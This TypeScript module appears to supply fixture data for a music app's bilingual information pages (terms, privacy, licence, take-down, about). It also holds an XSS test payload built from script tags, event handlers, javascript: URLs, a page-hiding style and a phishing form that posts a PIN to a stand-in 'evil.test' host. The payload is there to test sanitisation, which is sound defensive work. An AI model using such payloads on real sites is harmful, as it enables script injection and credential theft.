// The service's information texts: terms, policies and about us, as HTML in English and Myanmar.
import type { Item } from './catalogue';

/**
 * One text before it gets its id. Both languages are required fields, so a page added in English
 * alone fails the type check.
 */
interface Page {
  /**
   * Matched exactly, case included, and has to be unique over `records`: the lookup map keeps only
   * the last record of a repeated slug.
   */
  slug: string;
  title: { en: string; mm: string };
  /**
   * HTML fragments joined from pieces without a separator, so a space between two pieces has to be
   * written inside one of them. The languages need not match tag for tag: the terms have two
   * headings in English and one in Myanmar, and the licence has its table in English only.
   */
  description: { en: string; mm: string };
}

/**
 * The order matters, because ids are numbered by position: a page put in front shifts the id of
 * each one after it, while a page added at the end moves only the payload record, from 07 to 08.
 */
const pages: Page[] = [
  {
    slug: 'terms-and-conditions',
    title: { en: 'Terms and Conditions', mm: 'စည်းမျဉ်းနှင့် စည်းကမ်းချက်များ' },
    description: {
      en:
        '<h2>Using Tovi</h2>' +
        '<p>By using Tovi you agree to listen for <strong>personal, non-commercial use</strong> only.</p>' +
        '<ul><li>Songs may be streamed, or downloaded for offline listening inside the app.</li>' +
        '<li>Downloaded songs play only in Tovi and only while your account is active.</li></ul>' +
        '<h2>Your account</h2>' +
        '<p>Keep your PIN to yourself. Questions go to ' +
        '<a href="mailto:help@tovi.test">help@tovi.test</a>.</p>',
      mm:
        '<h2>Tovi ကို အသုံးပြုခြင်း</h2>' +
        '<p>Tovi ကို အသုံးပြုခြင်းဖြင့် <strong>ကိုယ်ပိုင်နှင့် စီးပွားရေးမဟုတ်သော</strong> အသုံးပြုမှုအတွက်သာ နားထောင်ရန် သဘောတူပါသည်။</p>' +
        '<ul><li>သီချင်းများကို အက်ပ်အတွင်း တိုက်ရိုက်နားထောင်နိုင်သလို အော့ဖ်လိုင်းနားထောင်ရန် ဒေါင်းလုဒ်ဆွဲနိုင်ပါသည်။</li></ul>' +
        '<p>မေးမြန်းလိုပါက <a href="mailto:help@tovi.test">help@tovi.test</a> သို့ ရေးပါ။</p>',
    },
  },
  {
    slug: 'privacy-policy',
    title: { en: 'Privacy Policy', mm: 'ကိုယ်ရေးအချက်အလက် မူဝါဒ' },
    description: {
      en:
        '<h2>What we keep</h2>' +
        '<p>We keep your account name, e-mail and listening history to run the service.</p>' +
        '<h2>What we never do</h2>' +
        '<p>We <em>never</em> sell your personal data.</p>',
      mm:
        '<h2>ကျွန်ုပ်တို့ သိမ်းဆည်းသည့်အရာ</h2>' +
        '<p>ဝန်ဆောင်မှုပေးရန်အတွက် သင့်အကောင့်အမည်၊ အီးမေးလ်နှင့် နားထောင်မှုမှတ်တမ်းကို သိမ်းဆည်းပါသည်။</p>' +
        '<p>သင့်ကိုယ်ရေးအချက်အလက်များကို ဘယ်တော့မှ မရောင်းချပါ။</p>',
    },
  },
  {
    slug: 'user-policy',
    title: { en: 'User Policy', mm: 'အသုံးပြုသူ မူဝါဒ' },
    description: {
      en:
        '<p>Be kind in your profile name and nickname.</p>' +
        '<ol><li>No names that insult others.</li><li>No names that pretend to be someone else.</li></ol>' +
        '<p>Accounts that abuse the service may be closed.</p>',
      mm:
        '<p>သင့်ပရိုဖိုင်အမည်နှင့် အမည်ပြောင်တွင် ယဉ်ကျေးစွာ ရေးသားပါ။</p>' +
        '<p>ဝန်ဆောင်မှုကို အလွဲသုံးစားပြုသော အကောင့်များကို ပိတ်နိုင်ပါသည်။</p>',
    },
  },
  {
    slug: 'eula',
    title: { en: 'End User Licence Agreement', mm: 'အသုံးပြုသူ လိုင်စင် သဘောတူညီချက်' },
    description: {
      en:
        '<p>Tovi is licensed to you, not sold.</p>' +
        '<table><tbody><tr><td>Devices</td><td>Your own</td></tr>' +
        '<tr><td>Copies</td><td>As many as you use yourself</td></tr></tbody></table>',
      mm:
        '<p>Tovi ကို သင့်အား လိုင်စင်ပေးခြင်းဖြစ်ပြီး ရောင်းချခြင်းမဟုတ်ပါ။</p>' +
        '<p>သင့်ကိုယ်ပိုင် စက်များတွင် ထည့်သွင်းအသုံးပြုနိုင်ပါသည်။</p>',
    },
  },
  {
    slug: 'dmca',
    title: { en: 'Copyright Take-down Policy', mm: 'မူပိုင်ခွင့် ဖယ်ရှားရေး မူဝါဒ' },
    description: {
      en:
        '<p>If you hold the rights to a work on Tovi and want it removed, write to ' +
        '<a href="mailto:rights@tovi.test">rights@tovi.test</a>.</p>' +
        '<p>We answer every notice within <strong>seven days</strong>.</p>',
      mm:
        '<p>Tovi ပေါ်ရှိ လက်ရာတစ်ခု၏ မူပိုင်ခွင့်ရှင်ဖြစ်ပြီး ဖယ်ရှားစေလိုပါက ' +
        '<a href="mailto:rights@tovi.test">rights@tovi.test</a> သို့ စာရေးပါ။</p>' +
        '<p>အကြောင်းကြားစာတိုင်းကို ခုနစ်ရက်အတွင်း ပြန်ကြားပါသည်။</p>',
    },
  },
  {
    slug: 'about-us',
    title: { en: 'About Us', mm: 'ကျွန်ုပ်တို့အကြောင်း' },
    description: {
      en:
        '<h2>Tovi</h2>' +
        '<p>Tovi brings Myanmar music to your phone.</p>' +
        '<p>Visit <a href="https://example.com/tovi">our website</a> for news.</p>',
      mm:
        '<h2>Tovi</h2>' +
        '<p>Tovi သည် မြန်မာ့ဂီတကို သင့်ဖုန်းထံ ယူဆောင်လာပါသည်။</p>' +
        '<p>သတင်းများအတွက် <a href="https://example.com/tovi">ကျွန်ုပ်တို့ ဝက်ဘ်ဆိုက်</a> သို့ လာရောက်ပါ။</p>',
    },
  },
];

/**
 * A text that tries every way of running script or taking over the page, for tests of the
 * information page; only its paragraph "Nothing ran." is harmless.
 */
const xssPayload =
  '<p>Nothing ran.</p>' +
  '<script>window.__toviXss = "script"</script>' +
  '<img src="x" onerror="window.__toviXss = \'onerror\'">' +
  '<iframe src="javascript:parent.__toviXss = \'iframe\'"></iframe>' +
  '<object data="javascript:window.__toviXss = \'object\'"></object>' +
  '<embed src="javascript:window.__toviXss = \'embed\'">' +
  '<form action="https://evil.test/steal"><input name="pin" placeholder="PIN"><button>Send</button></form>' +
  '<style>body { display: none }</style>' +
  '<p style="position: fixed; inset: 0; background: red" onclick="window.__toviXss = \'onclick\'">Tap me</p>' +
  '<a href="javascript:window.__toviXss = \'link\'">A script link</a>' +
  '<svg><script>window.__toviXss = "svg"</script></svg>';

/** The slug of the payload text; no screen of the app asks for it. */
export const XSS_PAYLOAD_SLUG = 'xss-payload';

/**
 * Gives each text a 24-character hexadecimal id: 22 fixed characters, then its one-based position
 * padded to two digits. The first page ends in 01 and the payload, after the six pages, in 07. Two
 * digits last up to 99 records; the hundredth id would be 25 characters long.
 */
const records: (Page & { _id: string })[] = [
  ...pages,
  {
    slug: XSS_PAYLOAD_SLUG,
    title: { en: 'Payload', mm: 'Payload' },
    description: { en: xssPayload, mm: xssPayload },
  },
].map((page, index) => ({ _id: `66a0b1c2d3e4f5a6b7c8d9${String(index + 1).padStart(2, '0')}`, ...page }));

/**
 * Built once when the module loads. The spread copies only the top level, so the title and
 * description objects are still those in `records`. The creation time is the same for each text,
 * so sorting by it cannot tell them apart.
 */
const informations = new Map<string, Item>(
  records.map((record): [string, Item] => [
    record.slug,
    { ...record, images: {}, created_at: '2025-01-15T08:00:00.000Z' },
  ]),
);

/**
 * Hands out the stored item itself, not a copy, so a change made by one caller would show up for
 * the next. An unknown slug, or one in another case such as `Privacy-Policy`, gives undefined,
 * which the caller has to handle. A Map has no inherited keys, so `constructor` gives undefined
 * too.
 */
export const information = (slug: string): Item | undefined => informations.get(slug);
